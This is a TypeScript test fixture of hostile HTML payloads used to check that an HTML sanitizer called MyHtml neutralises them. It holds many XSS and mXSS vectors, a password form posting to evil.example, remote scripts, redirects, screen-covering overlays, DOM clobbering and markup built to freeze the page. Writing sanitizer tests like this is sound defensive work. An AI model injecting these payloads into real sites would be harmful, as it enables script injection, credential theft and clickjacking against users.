// Hostile server HTML for the tests of MyHtml: each payload would run script, submit, navigate the app, cover it,
// reach into it or freeze it if it got through. "worst" marks the ones the end-to-end run also renders in the
// browser; "freezes" the markup whose size or nesting used to block the page for seconds.

export interface HostileHtml {
  readonly name: string;
  readonly html: string;
  readonly worst?: boolean;
  readonly freezes?: boolean;
}

const NESTED_DECORATIONS = '<a><b><i><u><s>';

/**
 * Leaves a mark on the window if it ever runs, and the test then expects that mark to be
 * undefined. The text has no quotes, spaces or angle brackets, so it fits unchanged into a quoted
 * or unquoted attribute, a script address, a script element or an entity-encoded string without
 * ending any of them early. Some entries write the assignment out themselves, such as the frame
 * that sets the mark on its parent.
 */
const RUN = 'window.pwned=1';

export const HOSTILE_HTML: readonly HostileHtml[] = [
  {
    name: 'a form posting to another site',
    html: '<form action="https://evil.example/steal" method="post"><input name="pw" type="password"><button>确认</button></form>',
    worst: true,
  },
  {
    name: 'a lone password field',
    html: '<input type="password" name="pw" autofocus onfocus="window.pwned=1">',
  },
  {
    name: 'a text area and a select',
    html: '<textarea name="t">x</textarea><select><option>a</option></select>',
  },
  { name: 'a button with a form action', html: `<button formaction="javascript:${RUN}">go</button>` },
  {
    name: 'a style element restyling the app',
    html: '<style>#root{display:none!important} body{background:url(https://evil.example/x)}</style>',
    worst: true,
  },
  {
    name: 'a fixed full-screen cover',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:red">cover</div>',
    worst: true,
  },
  { name: 'a sticky bar', html: '<div style="position:sticky;top:0;z-index:99">bar</div>' },
  {
    name: 'an absolute layer above',
    html: '<div style="position:absolute;top:-500px;z-index:9999">up</div>',
  },
  {
    name: 'a full-screen picture',
    html: '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" style="position:fixed;top:0;left:0;width:100vw;height:100vh">',
  },
  { name: 'a script element', html: `<script>${RUN}</script>`, worst: true },
  { name: 'a remote script', html: '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>' },
  { name: 'entity-encoded script', html: `&lt;script&gt;${RUN}&lt;/script&gt;`, worst: true },
  { name: 'double-encoded script', html: `&amp;lt;script&amp;gt;${RUN}&amp;lt;/script&amp;gt;` },
  { name: 'an error handler', html: `<img src="x" onerror="${RUN}">`, worst: true },
  { name: 'an entity-encoded error handler', html: `&lt;img src=x onerror=&quot;${RUN}&quot;&gt;` },
  { name: 'an svg load handler', html: `<svg onload="${RUN}"><circle r="9"/></svg>` },
  { name: 'a script inside svg', html: `<svg><script>${RUN}</script></svg>` },
  { name: 'an svg animation handler', html: `<svg><animate onbegin="${RUN}" attributeName="x"/></svg>` },
  { name: 'an svg link', html: `<svg><a xlink:href="javascript:${RUN}"><text y="9">x</text></a></svg>` },
  {
    name: 'mXSS through math and style',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
    worst: true,
  },
  {
    name: 'mXSS through svg and a closing p',
    html: `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  },
  { name: 'mXSS through noscript', html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>">` },
  { name: 'mXSS through a template', html: `<template><script>${RUN}</script></template>` },
  { name: 'a script link', html: `<a href="javascript:${RUN}">go</a>`, worst: true },
  { name: 'a mixed-case script link', html: `<a href="JaVaScRiPt:${RUN}">go</a>` },
  { name: 'a script link with an encoded tab', html: `<a href="java&#x09;script:${RUN}">go</a>` },
  { name: 'a script link with a numeric entity', html: `<a href="&#106;avascript:${RUN}">go</a>` },
  { name: 'a data link', html: `<a href="data:text/html,<script>${RUN}</script>">go</a>` },
  { name: 'a vbscript link', html: '<a href="vbscript:msgbox(1)">go</a>' },
  { name: 'a link into the app', html: '<a href="/#/withdraw">go</a>' },
  {
    name: 'a link to the top frame',
    html: '<a href="https://evil.example/top" target="_top">go</a>',
    worst: true,
  },
  {
    name: 'an image-map script area',
    html: `<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:${RUN}"></map>`,
  },
  {
    name: 'an image-map area leaving',
    html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/area" target="_top"></map>',
  },
  {
    name: 'a frame with its own document',
    html: `<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>`,
  },
  { name: 'a script frame', html: `<iframe src="javascript:${RUN}"></iframe>` },
  { name: 'an object', html: `<object data="javascript:${RUN}"></object>` },
  { name: 'an embed', html: `<embed src="javascript:${RUN}">` },
  {
    name: 'a meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">',
    worst: true,
  },
  { name: 'a base address', html: '<base href="https://evil.example/">' },
  { name: 'a remote style sheet', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'a script URL in CSS', html: `<div style="background:url(javascript:${RUN})">x</div>` },
  { name: 'a CSS expression', html: `<div style="width:expression(${RUN})">x</div>` },
  { name: 'a toggle handler', html: `<details open ontoggle="${RUN}"><summary>s</summary></details>` },
  { name: 'a media source handler', html: `<video><source onerror="${RUN}"></video>` },
  { name: 'a body load handler', html: `<body onload="${RUN}">` },
  { name: 'a clobbering name', html: '<img name="getElementById"><form id="location"></form>' },
  {
    name: 'a link that covers the screen',
    html: '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:9">x</a>',
  },
  {
    name: 'a playing, looping sound',
    html: '<audio autoplay loop src="https://evil.example/a.mp3"></audio>',
  },
  { name: 'a playing video', html: '<video autoplay muted src="https://evil.example/v.mp4"></video>' },
  {
    name: 'table pictures past the style filter',
    html: '<table background="https://evil.example/t.png" bgcolor="red"><tr><td background="https://evil.example/d.png">x</td></tr></table>',
  },
  {
    name: "a label focusing the app's field",
    html: '<label for="_r_0_">点我</label><output for="_r_1_">1</output>',
  },
  {
    name: "an id of the app's own",
    html: '<div id="_r_0_">x</div><a name="_r_1_">y</a><div id="root">z</div>',
  },
  {
    name: 'a popover over the app',
    html: '<div popover="manual" id="p">over</div><a popovertarget="_r_0_" popovertargetaction="show">open</a>',
  },
  {
    name: "commands on the app's elements",
    html: '<a command="show-modal" commandfor="_r_0_">open</a><a commandFor="root" command="--x">x</a>',
  },
  { name: 'nested decorations, 4.5 KB', html: `${NESTED_DECORATIONS.repeat(300)}x`, freezes: true },
  { name: 'nested decorations, 15 KB', html: `${NESTED_DECORATIONS.repeat(1000)}x`, freezes: true },
  { name: 'nested decorations, 45 KB', html: `${NESTED_DECORATIONS.repeat(3000)}x`, freezes: true },
  { name: '100,000 nested blocks', html: `${'<div>'.repeat(100_000)}x`, freezes: true },
];
